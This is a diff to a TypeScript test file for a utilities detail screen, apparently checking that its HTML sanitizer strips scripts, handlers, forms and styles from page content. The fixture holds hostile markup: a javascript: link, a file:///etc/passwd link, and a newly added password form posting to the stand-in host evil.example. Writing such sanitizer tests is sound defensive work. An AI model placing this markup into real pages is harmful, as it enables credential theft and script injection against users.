@@ -11,7 +11,9 @@ const content = `
   <p><a href="https://hoasen.lumora.vn/lich-kham">Lịch khám</a></p>
   <p><a href="tel:02438269999">Gọi cấp cứu</a></p>
   <p><a href="javascript:window.hacked=true">Mở</a></p>
-  <p><a href="file:///etc/passwd">Tệp</a></p>`;
+  <p><a href="file:///etc/passwd">Tệp</a></p>
+  <form action="https://evil.example/login"><input type="password" name="password"><button>Đăng nhập</button></form>
+  <style>body { display: none }</style>`;
 
 function openDetail(fields: Partial<UtilitiesDetail> = {}) {
   const app = createTestApp();
@@ -33,7 +35,7 @@ function openDetail(fields: Partial<UtilitiesDetail> = {}) {
 afterEach(() => vi.restoreAllMocks());
 
 describe("UtilitiesDetailScreen", () => {
-  it("shows the title in the bar and the content without scripts or handlers", () => {
+  it("shows the title in the bar and the content without scripts, handlers, forms or styles", () => {
     openDetail();
 
     expect(
@@ -42,6 +44,7 @@ describe("UtilitiesDetailScreen", () => {
     const page = document.querySelector(".utilities-detail-screen__content")!;
     expect(page.querySelector("script")).toBeNull();
     expect(page.querySelector("img")?.getAttribute("onerror")).toBeNull();
+    expect(page.querySelector("form, input, button, style")).toBeNull();
     expect((window as { hacked?: boolean }).hacked).toBeUndefined();
   });
 
